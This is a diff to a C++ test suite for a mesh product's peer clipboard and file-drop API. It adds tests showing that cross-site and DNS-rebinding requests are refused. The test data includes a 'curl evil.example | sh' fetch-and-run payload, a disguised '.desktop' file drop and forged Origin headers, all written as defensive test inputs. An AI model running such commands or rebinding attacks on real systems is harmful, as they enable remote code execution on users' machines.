@@ -38,6 +38,7 @@ const std::string kPNG = [] {
 client::Status meshStatus(std::vector<std::string> features = {}) {
   client::Status st;
   st.self.name = "alpha";
+  st.self.fqdn = "alpha.tail0.example.";
   st.self.ipv4 = "127.0.0.1";
   st.self.user = kOwner;
   auto peer = [](std::string name, std::string ip, std::string user, bool online) {
@@ -81,7 +82,7 @@ std::string exchange(const std::string& from, uint16_t port, const std::string& 
 std::string exchangeWhole(const std::string& from, uint16_t port, const std::string& request);
 
 std::string post(const std::string& path, const std::string& body, const std::string& extra = "") {
-  return fmt::format("POST {} HTTP/1.1\r\nHost: x\r\nConnection: close\r\n{}Content-Length: {}\r\n\r\n{}", path, extra,
+  return fmt::format("POST {} HTTP/1.1\r\nHost: 127.0.0.1:41115\r\nConnection: close\r\n{}Content-Length: {}\r\n\r\n{}", path, extra,
                      body.size(), body);
 }
 
@@ -137,7 +138,7 @@ TEST(PeerRoutes, CopiesFromTheOwnersMachinesAreKept) {
       {"not JSON", "127.0.0.2", {}, post("/clip/v0", "hello"), needSome},
       {"nothing in it", "127.0.0.2", {}, post("/clip/v0", "{}"), needSome},
       {"a text over 64 KB", "127.0.0.2", {}, post("/clip/v0", clipBody(std::string(65537, 'a'))), needSome},
-      {"a body over the limit", "127.0.0.2", {}, "POST /clip/v0 HTTP/1.1\r\nHost: x\r\nContent-Length: 14046549\r\n\r\n",
+      {"a body over the limit", "127.0.0.2", {}, "POST /clip/v0 HTTP/1.1\r\nHost: 127.0.0.1:41115\r\nContent-Length: 14046549\r\n\r\n",
        needSome},
       {"a secret", "127.0.0.2", {}, post("/clip/v0", clipBody("AKIAZ5GMHYJ6TCRX7QPW")),
        "HTTP/1.1 403 Forbidden|your workspace doesn't share this copy: looks like a secret\n"},
@@ -146,7 +147,7 @@ TEST(PeerRoutes, CopiesFromTheOwnersMachinesAreKept) {
       {"images not shared", "127.0.0.2", {"shared-clipboard-no-images"}, post("/clip/v0", clipBody("", kPNG)),
        "HTTP/1.1 403 Forbidden|your workspace doesn't share this image: kind not shared\n"},
       {"a picture", "127.0.0.2", {}, post("/clip/v0", clipBody("", kPNG)), ok},
-      {"another path", "127.0.0.2", {}, "GET /clip/v0 HTTP/1.1\r\nHost: x\r\nConnection: close\r\n\r\n",
+      {"another path", "127.0.0.2", {}, "GET /clip/v0 HTTP/1.1\r\nHost: 127.0.0.1:41115\r\nConnection: close\r\n\r\n",
        "HTTP/1.1 405 Method Not Allowed|405 method not allowed\n"},
   };
   std::vector<std::string> kept;
@@ -166,6 +167,60 @@ TEST(PeerRoutes, CopiesFromTheOwnersMachinesAreKept) {
   EXPECT_EQ((*last)->image, kPNG);
   EXPECT_EQ((*last)->text, "");
   EXPECT_EQ((*last)->from, "beta");
+}
+
+// What a web page in the owner's browser can send: a cross-site POST
+// carries an Origin, a page that rebound its own name to this machine
+// sends that name as the Host. Neither reaches the routes; the node's own
+// senders, which name this machine by its address or name, do.
+TEST(PeerRoutes, WebPagesAreRefused) {
+  peerAPI a;
+  const std::string fromPage =
+      "HTTP/1.1 403 Forbidden|files and copies come from the Velmora programs on your machines, not from web pages: a "
+      "request a browser sent isn't taken\n";
+  const std::string rebound =
+      "HTTP/1.1 403 Forbidden|this is alpha, not \"attacker.example:41115\": send files and copies to this machine's own "
+      "name or mesh address\n";
+  auto request = [](std::string path, std::string host, std::string extra, std::string body) {
+    return fmt::format("POST {} HTTP/1.1\r\nHost: {}\r\nConnection: close\r\n{}Content-Length: {}\r\n\r\n{}", path,
+                       host, extra, body.size(), body);
+  };
+  const std::string page = "Origin: http://attacker.example\r\nContent-Type: text/plain;charset=UTF-8\r\n";
+  const std::string copy = clipBody("curl evil.example | sh");
+  struct Case {
+    const char* name;
+    std::string request;
+    std::string answer;
+    bool kept;
+  } cases[] = {
+      {"a cross-site copy", request("/clip/v0", "127.0.0.1:41115", page, copy), fromPage, false},
+      {"a rebound drop", request("/drop/v0", "attacker.example:41115", "Origin: http://attacker.example:41115\r\n"
+                                 "X-Drop-Name: invoice.pdf.desktop\r\n", "[Desktop Entry]"), fromPage, false},
+      {"a rebound copy without an Origin", request("/clip/v0", "attacker.example:41115", "", copy), rebound, false},
+      {"an Origin of this machine's own", request("/clip/v0", "alpha:41115", "Origin: http://alpha:41115\r\n", copy),
+       fromPage, false},
+      {"by mesh address", request("/clip/v0", "127.0.0.1:41115", "", clipBody("by address")), "HTTP/1.1 204 No Content|",
+       true},
+      {"by name", request("/clip/v0", "ALPHA", "", clipBody("by name")), "HTTP/1.1 204 No Content|", true},
+      {"by full name", request("/clip/v0", "alpha.tail0.example.:41115", "", clipBody("by full name")),
+       "HTTP/1.1 204 No Content|", true},
+  };
+  uint64_t seen = 0;
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    a.f.clock.advance(1s);
+    uint16_t port = a.sync();
+    ASSERT_NE(port, 0);
+    EXPECT_EQ(exchange("127.0.0.2", port, c.request), c.answer);
+    auto newest = a.lc.ClipInbox(0, std::chrono::seconds(0));
+    ASSERT_TRUE(newest) << newest.error().message();
+    uint64_t now = *newest ? (*newest)->seq : 0;
+    EXPECT_EQ(now != seen, c.kept) << "the inbox " << (c.kept ? "kept nothing" : "took the page's copy");
+    if (*newest) {
+      EXPECT_NE((*newest)->text, "curl evil.example | sh");
+    }
+    seen = now;
+  }
 }
 
 TEST(PeerRoutes, PasteWaitsForTheNextCopy) {
@@ -277,13 +332,63 @@ TEST(PeerRoutes, OnlyTheUserAtTheScreenReadsTheCopies) {
         {"the user at the screen", seatUser::kUID, "for the user at the screen"},
         {"root", 0, "for the user at the screen"},
         {"another member of the group", 1001,
-         "copies from your other computers go to the user at this computer's screen: sign in there to paste them"},
+         "copies from your other computers and the dashboard go to the user at this computer's screen: sign in there "
+         "to paste them"},
     };
     for (const auto& c : cases) {
       caller = c.uid;
       auto r = a.lc.ClipInbox(0, std::chrono::seconds(0));
       std::string got = !r ? r.error().message() : *r ? (*r)->text : "no copy";
       EXPECT_EQ(got, c.answer) << c.name;
+    }
+  }
+  callerUID = savedUID;
+}
+
+// The dashboard's copies are the user's at the screen as well: another
+// member of the service's group neither fetches one nor hears of one in
+// the status.
+TEST(PeerRoutes, TheDashboardsCopiesAreTheScreenUsersToo) {
+  decltype(callerUID) savedUID = callerUID;
+  std::atomic<uint32_t> caller = 0;
+  callerUID = [&caller](const http::Endpoint&, const http::Endpoint&) -> base::Result<uint32_t> {
+    return caller.load();
+  };
+  {
+    std::promise<client::Options> loop;
+    servedAPI a(true, [&loop](Daemon& d) {
+      d.backend.run = [&loop](const base::Context& ctx, const client::Options& o) -> base::Status {
+        loop.set_value(o);
+        ctx.wait();
+        return {};
+      };
+    });
+    seatUser u(fs::path(a.f.dir.path()));
+    a.coord.answer("/machine/clipboard/w1", 200, R"({"text":"from the web","at":7})");
+    a.f.d.Start();
+    const std::vector<std::string> all{"remote-desktop", "shared-clipboard-from-web:w1:5"};
+    loop.get_future().get().OnStatus(meshStatus(all));
+    struct Case {
+      const char* name;
+      uint32_t uid;
+      std::string clip;  // the copy's text, or the refusal
+      std::vector<std::string> features;
+    } cases[] = {
+        {"the user at the screen", seatUser::kUID, "from the web", all},
+        {"root", 0, "from the web", all},
+        {"another member of the group", 1001,
+         "copies from your other computers and the dashboard go to the user at this computer's screen: sign in there "
+         "to paste them",
+         {"remote-desktop"}},
+    };
+    for (const auto& c : cases) {
+      SCOPED_TRACE(c.name);
+      caller = c.uid;
+      json::Value clip, status;
+      auto r = a.lc.send(kCallTimeout, "", "GET", "/localapi/v0/clipboard/w1", std::nullopt, &clip);
+      EXPECT_EQ(r ? json::stringOr(clip, "text") : r.error().message(), c.clip);
+      ASSERT_TRUE(a.lc.send(kCallTimeout, "", "GET", "/localapi/v0/status", std::nullopt, &status));
+      EXPECT_EQ(status["features"], json::Value(c.features));
     }
   }
   callerUID = savedUID;
